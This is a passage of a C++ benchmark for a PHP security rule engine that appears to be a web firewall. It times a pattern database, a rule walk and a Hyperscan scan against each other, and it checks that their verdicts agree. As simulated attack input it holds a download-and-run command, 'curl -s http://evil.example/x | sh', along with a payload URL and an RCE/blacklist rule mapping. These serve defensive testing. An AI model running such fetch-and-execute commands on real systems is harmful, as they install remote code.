}

void set_floor_params(const floor_input &x) {
    vorq_free_func_params_new();
    for (const std::string &p : x.params) vorq_add_func_param_new(p.data(), static_cast<int>(p.size()));
}

int run_floor(const std::vector<int> &sizes) {
    const bool unreached = std::getenv("UNREACHED") != nullptr;
    const std::vector<std::string> benign = corpus_lines("benign.txt"), payloads = corpus_lines("payloads.txt");
    const std::vector<std::string> exprs = quiet_expressions(corpus_expressions(), benign);
    if (exprs.empty() || payloads.empty()) return std::fprintf(stderr, "the rule set corpus is missing\n"), 1;
    char tmpl[] = "/tmp/floor-bench-XXXXXX";
    const std::string root = mkdtemp(tmpl);
    std::ofstream(root + "/.vorq-lock").close();
    vorq_set_base_dir(root.c_str());
    if (has_before) before.set_base_dir(root.c_str());
    const std::vector<floor_input> xs = floor_inputs(benign, payloads);
    std::printf("%zu check_buf expressions; %zu calls, queues of 100 to 1000 bytes\n", exprs.size(), xs.size());
    std::printf("| rules | floor patterns | make-patterndb s | fired | storage walk us | database us | floor us "
                "| database / floor | check_buf expressions | floor and parameters us | database / that |%s\n"
                "|---|---|---|---|---|---|---|---|---|---|---|%s\n",
                has_before ? " earlier database us | earlier / this |" : "", has_before ? "---|---|" : "");
    std::fflush(stdout);
    for (int count : sizes) {
        const std::string dir = root + "/r" + std::to_string(count);
        const std::vector<std::string> detections = write_example_package(dir, count, exprs, unreached);
        timed_run({MAKE_STORAGE_BIN, "mkbin"}, dir);
        const double mkpd = timed_run({MAKE_PATTERNDB_BIN}, dir);
        const std::string storage = dir + "/.rules", db = dir + "/.rules.v2";
        const vorq_copy_options o{storage.c_str(), nullptr};
        if (vorq_make_global_copy(&o) != VORQ_LOADED) return std::fprintf(stderr, "the storage does not load\n"), 1;
        vorq_pd_set_v2_database_paths(db.c_str(), "/nonexistent/.rules.v2");
        if (vorq_pd_database_init() != 1) return std::fprintf(stderr, "the database does not load\n"), 1;
        vorq_set_cur_php_fname("/var/www/html/index.php", nullptr, 0);
        entries.clear();
        vorq_pd_database_func_foreach(collect);
        if (has_before) {
            before.pd_set_v2_database_paths(db.c_str(), "/nonexistent/.rules.v2");
            if (before.pd_database_init() != 1) return std::fprintf(stderr, "the earlier library does not load it\n"), 1;
            before_entries.clear();
            before.pd_database_func_foreach(collect_before);
            before.set_cur_php_fname("/var/www/html/index.php", nullptr, 0);
        }
        const std::vector<std::string> patterns = floor_patterns(detections);
        hs_database_t *floor_db = compile_floor(patterns, HS_FLAG_SINGLEMATCH);
        // Beside the floor: the parameters' scan the database cannot skip,
        // one hs_scan of each parameter over all the rules' check_buf
        // expressions (as the corpus's table compiled them).
        std::vector<std::string> used(exprs.begin(), exprs.begin() + std::min<size_t>(exprs.size(), static_cast<size_t>(count)));
        hs_database_t *params_db = compile_floor(used, HS_FLAG_SINGLEMATCH | HS_FLAG_ALLOWEMPTY);
        hs_scratch_t *scratch = nullptr;
        if (hs_alloc_scratch(floor_db, &scratch) != HS_SUCCESS || hs_alloc_scratch(params_db, &scratch) != HS_SUCCESS)
            return std::fprintf(stderr, "no scratch\n"), 1;

        std::vector<const void *> entry;
        int fired = 0;
        for (const floor_input &x : xs) {
            if (entries.count(x.func) == 0) return std::fprintf(stderr, "no database entry for %s\n", x.func), 1;
            entry.push_back(entries[x.func]);
            set_floor_params(x);
            std::string a = x.queue, b = x.queue;
            vorq_check_result ra, rb;
            vorq_check_chain(nullptr, &ra, 0, x.func, a.data(), static_cast<int>(a.size()), 0, 0);
            vorq_pd_database_check(&rb, entry.back(), b.data(), static_cast<int>(b.size()), 0, 0, 0);
            if (ra.has_result != rb.has_result || ra.rule_id != rb.rule_id || ra.block_mode != rb.block_mode) {
                std::fprintf(stderr, "engines disagree at %d rules: %s queue %.20s... : %d vs %d\n", count, x.func,
                             x.queue.c_str(), ra.rule_id, rb.rule_id);
                return 1;
            }
            if (has_before) {
                std::string c = x.queue;
                vorq_check_result rc;
                before.set_params(x.params);
                before.pd_database_check(&rc, before_entries[x.func], c.data(), static_cast<int>(c.size()), 0, 0, 0);
                if (rc.has_result != rb.has_result || rc.rule_id != rb.rule_id || rc.block_mode != rb.block_mode)
                    return std::fprintf(stderr, "the earlier database disagrees at %d rules: %d vs %d\n", count,
                                        rc.rule_id, rb.rule_id),
                           1;
            }
            fired += ra.has_result != 0;
        }

        // Interleaved call by call, which side goes first rotating; the
        // parameter setup is not timed. The database and the floor make
        // `repeat` calls per turn (a few microseconds each), the walk one.
        constexpr int repeat = 8;
        // NO_WALK=1 leaves the walk's turn out: what it costs the other
        // sides' caches (its figure is then 0).
        const bool walk_turn = std::getenv("NO_WALK") == nullptr;
        const int rounds = count >= 100000 ? 3 : count >= 10000 ? 5 : count >= 1000 ? 10 : 30;
        std::vector<double> walk_ns, pd_ns, floor_ns, ratio, full_ns, full_ratio, earlier_ns, earlier_ratio;
        const int sides = has_before ? 5 : 4;
        std::string buf;
        vorq_check_result r;
        int matches = 0;
        for (int k = 0; k < rounds; ++k) {
            double w = 0, p = 0, f = 0, q = 0, e = 0;
            for (size_t i = 0; i < xs.size(); ++i) {
                const floor_input &x = xs[i];
                set_floor_params(x);
                if (has_before) before.set_params(x.params);
                for (int turn = 0; turn < sides; ++turn) {
                    const int side = static_cast<int>((turn + i + static_cast<size_t>(k)) % sides);
                    const auto start = clock_type::now();
                    if (side == 0) {
                        if (!walk_turn) continue;
                        buf = x.queue;
                        vorq_check_chain(nullptr, &r, 0, x.func, buf.data(), static_cast<int>(buf.size()), 0, 0);
                        w += seconds_since(start);
                    } else if (side == 1) {
                        for (int c = 0; c < repeat; ++c) {
                            buf = x.queue;
                            vorq_pd_database_check(&r, entry[i], buf.data(), static_cast<int>(buf.size()), 0, 0, 0);
                        }
                        p += seconds_since(start);
                    } else if (side == 2) {
                        for (int c = 0; c < repeat; ++c) {
                            buf = x.queue;  // the same copy as for the engines
                            hs_scan(floor_db, buf.data(), static_cast<unsigned>(buf.size()), 0, scratch, count_match,
                                    &matches);
                        }
                        f += seconds_since(start);
                    } else if (side == 4) {
                        for (int c = 0; c < repeat; ++c) {
                            buf = x.queue;
                            before.pd_database_check(&r, before_entries[x.func], buf.data(),
                                                     static_cast<int>(buf.size()), 0, 0, 0);
                        }
                        e += seconds_since(start);
                    } else {
                        for (int c = 0; c < repeat; ++c) {
                            buf = x.queue;
                            hs_scan(floor_db, buf.data(), static_cast<unsigned>(buf.size()), 0, scratch, count_match,
                                    &matches);
                            for (const std::string &param : x.params)
                                hs_scan(params_db, param.data(), static_cast<unsigned>(param.size()), 0, scratch,
                                        count_match, &matches);
                        }
                        q += seconds_since(start);
                    }
                }
            }
            const double n = static_cast<double>(xs.size());
            walk_ns.push_back(w * 1e9 / n);
            pd_ns.push_back(p * 1e9 / (n * repeat));
            floor_ns.push_back(f * 1e9 / (n * repeat));
            ratio.push_back(pd_ns.back() / floor_ns.back());
            full_ns.push_back(q * 1e9 / (n * repeat));
            full_ratio.push_back(pd_ns.back() / full_ns.back());
            earlier_ns.push_back(e * 1e9 / (n * repeat));
            earlier_ratio.push_back(earlier_ns.back() / pd_ns.back());
        }
        if (matches == 0 && !unreached) return std::fprintf(stderr, "the floor's database matched nothing\n"), 1;
        std::printf("| %d | %zu | %.2f | %d of %zu | %.2f | %.2f | %.2f | %.2f | %zu | %.2f | %.2f |", count,
                    patterns.size(), mkpd, fired, xs.size(), median_of(walk_ns) / 1e3, median_of(pd_ns) / 1e3,
                    median_of(floor_ns) / 1e3, median_of(ratio), used.size(), median_of(full_ns) / 1e3,
                    median_of(full_ratio));
        if (has_before)
            std::printf(" %.2f | %.2f (%.2f-%.2f) |", median_of(earlier_ns) / 1e3, median_of(earlier_ratio),
                        *std::min_element(earlier_ratio.begin(), earlier_ratio.end()),
                        *std::max_element(earlier_ratio.begin(), earlier_ratio.end()));
        std::printf("\n");
        // The spread of the per-round ratios, for a ratio with its range.
        std::printf("range at %d rules: database / floor [%.2f, %.2f], database / floor and parameters [%.2f, %.2f]\n",
                    count, *std::min_element(ratio.begin(), ratio.end()), *std::max_element(ratio.begin(), ratio.end()),
                    *std::min_element(full_ratio.begin(), full_ratio.end()),
                    *std::max_element(full_ratio.begin(), full_ratio.end()));
        std::fflush(stdout);
        hs_free_scratch(scratch);
        hs_free_database(floor_db);
        hs_free_database(params_db);
        vorq_free_func_params_new();
        vorq_pd_database_deinit();
        if (has_before) before.pd_database_deinit();
        vorq_free_global_copy();
        if (!std::getenv("KEEP")) fs::remove_all(dir);
    }
    if (std::getenv("KEEP")) std::printf("packages kept in %s\n", root.c_str());
    else fs::remove_all(root);
    return 0;
}

// ---- the marks' parameter scans --------------------------------------------

// make_patterndb_bench --marks [SIZES...] (default 100 1000 10000): the
// packages of the default mode with the example's list files (its RCE list,
// black-listed hosts and list flags on every function of the calls), and the
// same calls through vorq_check_call with the database as make-patterndb
// made it (the letter marked by the database's RCE and domain scans) and
// with the same file whose header asks for no marks (no scan: the database
// as it was before it marked calls). The two files take turns, ten rounds
// each, in one run; median ns per call of each and their ratio.
int run_marks(const std::vector<int> &sizes) {
    char tmpl[] = "/tmp/make-patterndb-bench-XXXXXX";
    const std::string root = mkdtemp(tmpl);
    std::ofstream(root + "/.vorq-lock").close();
    vorq_set_base_dir(root.c_str());
    std::printf("| rules | database with marks ns/call | without ns/call | ratio | calls leaving an upper-case letter |\n|---|---|---|---|---|\n");
    for (int count : sizes) {
        const std::string dir = root + "/r" + std::to_string(count);
        write_package(dir, count);
        std::string examples;  // run from the source tree or its build directory
        for (const char *at : {"examples", "../../examples", "../examples"})
            if (fs::exists(std::string(at) + "/rce_patterns_list")) examples = at;
        if (examples.empty()) return std::fprintf(stderr, "run from the source tree: examples/ not found\n"), 1;
        for (const char *name : {"rce_patterns_list", "black_urls_list"})
            fs::copy_file(examples + "/" + name, dir + "/" + name);
        std::ofstream(dir + "/params_pattern_list")
            << "system: rce_patterns_list\nexec: rce_patterns_list\neval: rce_patterns_list\n"
               "include: black_urls_list\nfopen: black_urls_list\ncurl_exec: black_urls_list\n";
        timed_run({MAKE_PATTERNDB_BIN}, dir);
        if (!fs::exists(dir + "/.rules.v2")) return std::fprintf(stderr, "make-patterndb failed\n"), 1;
        const std::string with = dir + "/.rules.v2", without = dir + "/without.rules.v2";
        {
            std::ifstream in(with, std::ios::binary);
            std::string bytes((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
            std::memset(&bytes[28], 0, 4);  // the header's marks
            std::ofstream(without, std::ios::binary) << bytes;
        }
        std::vector<input> xs = inputs(1000);
        // One call in ten hits a list, as attacks among requests.
        for (size_t i = 0; i < xs.size(); i += 10)
            xs[i].param = i % 20 == 0 ? "curl -s http://evil.example/x | sh" : "http://evil-payloads.example/x.php";
        std::vector<double> a, b;
        int marked = 0;
        for (int round = 0; round < 20; ++round) {
            const bool marks = round % 2 == 0;
            vorq_pd_set_v2_database_paths((marks ? with : without).c_str(), "/nonexistent/.rules.v2");
            if (vorq_pd_database_init() != 1) return std::fprintf(stderr, "the database does not load\n"), 1;
            vorq_set_database_version(1);
            entries.clear();
            vorq_pd_database_func_foreach(collect);
            const auto start = clock_type::now();
            for (int k = 0; k < 10; ++k)
                for (size_t i = 0; i < xs.size(); ++i) {
                    if (i % 100 == 0) vorq_queue_buffer_init(1);
                    set_params(xs[i]);
                    vorq_call c{xs[i].func.c_str(), nullptr, entries[xs[i].func], nullptr, 0, 0, 0, 0, 0};
                    vorq_check_result r;
                    vorq_check_call(&c, &r);
                    if (marks && round == 0 && k == 0 && std::isupper(static_cast<unsigned char>(vorq_queue_buffer_string()[0])))
                        ++marked;
                }
            (marks ? a : b).push_back(seconds_since(start) * 1e9 / (10.0 * static_cast<double>(xs.size())));
            vorq_pd_database_deinit();
        }
        vorq_set_database_version(0);
        std::printf("| %d | %.0f | %.0f | %.3f | %d of %zu |\n", count, median_of(a), median_of(b),
                    median_of(a) / median_of(b), marked, xs.size());
        std::fflush(stdout);
        if (!std::getenv("KEEP")) fs::remove_all(dir);
    }
    fs::remove_all(root);
    return 0;
}

}  // namespace

int main(int argc, char **argv) {
    std::vector<int> sizes;
    const bool chain = argc > 1 && std::strcmp(argv[1], "--chain") == 0;
    const bool floor = argc > 1 && std::strcmp(argv[1], "--floor") == 0;
    const bool signed_files = argc > 1 && std::strcmp(argv[1], "--signed") == 0;
    const bool load = argc > 1 && std::strcmp(argv[1], "--load") == 0;
    const bool marks = argc > 1 && std::strcmp(argv[1], "--marks") == 0;
    const char *load_before = nullptr;
    for (int i = chain || floor || signed_files || load || marks ? 2 : 1; i < argc; ++i) {
        if (load && std::strncmp(argv[i], "--before=", 9) == 0) {
            load_before = argv[i] + 9;
        } else if (!chain && !signed_files && !marks && std::strncmp(argv[i], "--before=", 9) == 0) {
            before = open_before_library(argv[i] + 9);
            has_before = true;
        } else {
            sizes.push_back(std::atoi(argv[i]));
        }
    }
    if (signed_files) {
        if (sizes.empty()) sizes = {10000};
        return run_signed(sizes);
    }
    if (load) {
        if (sizes.empty()) sizes = {10000};
        return run_load(sizes, load_before);
    }
    if (marks) {
        if (sizes.empty()) sizes = {100, 1000, 10000};
        return run_marks(sizes);
    }
    if (floor) {
        if (sizes.empty()) sizes = {100, 1000, 10000};
        return run_floor(sizes);
    }
    if (chain) {
        if (sizes.empty()) sizes = {100, 1000, 10000, 100000};
        return run_chain(sizes);
    }
    if (sizes.empty()) sizes = {100, 1000, 10000};
    char tmpl[] = "/tmp/make-patterndb-bench-XXXXXX";
    const std::string root = mkdtemp(tmpl);
    std::ofstream(root + "/.vorq-lock").close();
    vorq_set_base_dir(root.c_str());
    if (has_before) before.set_base_dir(root.c_str());
    std::printf("| rules | mkbin s | make-patterndb s | rule walk ns/call | database ns/call | ratio | fired |%s\n"
                "|---|---|---|---|---|---|---|%s\n",
                has_before ? " earlier database ns/call | earlier / this |" : "", has_before ? "---|---|" : "");
    for (int count : sizes) {
        const std::string dir = root + "/r" + std::to_string(count);
        write_package(dir, count);
        const double mkbin = timed_run({MAKE_STORAGE_BIN, "mkbin"}, dir);
        const double mkpd = timed_run({MAKE_PATTERNDB_BIN}, dir);
        const std::string storage = dir + "/.rules", db = dir + "/.rules.v2";
        vorq_copy_options o{storage.c_str(), nullptr};
        if (vorq_make_global_copy(&o) != 0) return std::fprintf(stderr, "the storage does not load\n"), 1;
        vorq_pd_set_v2_database_paths(db.c_str(), "/nonexistent/.rules.v2");
        if (vorq_pd_database_init() != 1) return std::fprintf(stderr, "the database does not load\n"), 1;
        entries.clear();
        vorq_pd_database_func_foreach(collect);
        if (has_before) {
            before.pd_set_v2_database_paths(db.c_str(), "/nonexistent/.rules.v2");
            if (before.pd_database_init() != 1) return std::fprintf(stderr, "the earlier library does not load it\n"), 1;
            before_entries.clear();
            before.pd_database_func_foreach(collect_before);
        }
        const std::vector<input> xs = inputs(count >= 10000 ? 200 : 1000);
        int fired = 0;
        for (const input &x : xs) {
            set_params(x);
            std::string a = x.queue, b = x.queue;
            vorq_check_result ra, rb;
            vorq_check_chain(nullptr, &ra, 0, x.func.c_str(), a.data(), static_cast<int>(a.size()), 0, 0);
            vorq_pd_database_check(&rb, entries[x.func], b.data(), static_cast<int>(b.size()), 0, 0, 0);
            if (ra.has_result != rb.has_result || ra.rule_id != rb.rule_id || ra.block_mode != rb.block_mode) {
                std::fprintf(stderr, "engines disagree at %d rules: %s queue %s param %s: %d vs %d\n", count,
                             x.func.c_str(), x.queue.c_str(), x.param.c_str(), ra.rule_id, rb.rule_id);
                return 1;
            }
            if (has_before) {
                std::string c = x.queue;
                vorq_check_result rc;
                before.set_params({x.param});
                before.pd_database_check(&rc, before_entries[x.func], c.data(), static_cast<int>(c.size()), 0, 0, 0);
                if (rc.has_result != rb.has_result || rc.rule_id != rb.rule_id || rc.block_mode != rb.block_mode)
                    return std::fprintf(stderr, "the earlier database disagrees at %d rules: %d vs %d\n", count,
                                        rc.rule_id, rb.rule_id),
                           1;
            }
            fired += ra.has_result != 0;
        }
        const int rounds = count >= 10000 ? 1 : 3;
        const double walk = ns_per_call(xs, rounds, [](const input &x, std::string &buf, vorq_check_result *r) {
            vorq_check_chain(nullptr, r, 0, x.func.c_str(), buf.data(), static_cast<int>(buf.size()), 0, 0);
        });
        // The database is timed over about 20,000 calls or more: a few
        // milliseconds of calls move with whatever else the machine runs.
        const auto this_db = [](const input &x, std::string &buf, vorq_check_result *r) {
            vorq_pd_database_check(r, entries[x.func], buf.data(), static_cast<int>(buf.size()), 0, 0, 0);
        };
        const int db_rounds = count >= 10000 ? 100 : 30;
        double pdb = 0, earlier = 0;
        if (!has_before) {
            pdb = ns_per_call(xs, db_rounds, this_db);
        } else {
            // Round by round, which goes first alternating; each side sets
            // its own library's parameter inside its timing, the same way.
            const auto round = [&xs](bool ours) {
                std::string buf;
                vorq_check_result r;
                const auto start = clock_type::now();
                for (const input &x : xs) {
                    const int len = static_cast<int>(x.param.size());
                    buf = x.queue;
                    if (ours) {
                        vorq_free_func_params_new();
                        vorq_add_func_param_new(x.param.c_str(), len);
                        vorq_pd_database_check(&r, entries[x.func], buf.data(), static_cast<int>(buf.size()), 0, 0, 0);
                    } else {
                        before.free_func_params_new();
                        before.add_func_param_new(x.param.c_str(), len);
                        before.pd_database_check(&r, before_entries[x.func], buf.data(), static_cast<int>(buf.size()),
                                                 0, 0, 0);
                    }
                }
                return seconds_since(start) * 1e9 / static_cast<double>(xs.size());
            };
            for (int k = 0; k < db_rounds; ++k) {
                const bool ours_first = k % 2 == 0;
                (ours_first ? pdb : earlier) += round(ours_first);
                (ours_first ? earlier : pdb) += round(!ours_first);
            }
            pdb /= db_rounds;
            earlier /= db_rounds;
        }
        std::printf("| %d | %.2f | %.2f | %.0f | %.0f | %.1f | %d of %zu |", count, mkbin, mkpd, walk, pdb, walk / pdb,
                    fired, xs.size());
        if (has_before) std::printf(" %.0f | %.3f |", earlier, earlier / pdb);
        std::printf("\n");
        std::fflush(stdout);
        vorq_pd_database_deinit();
        if (has_before) before.pd_database_deinit();
        vorq_free_global_copy();
    }
    fs::remove_all(root);
    return 0;
}
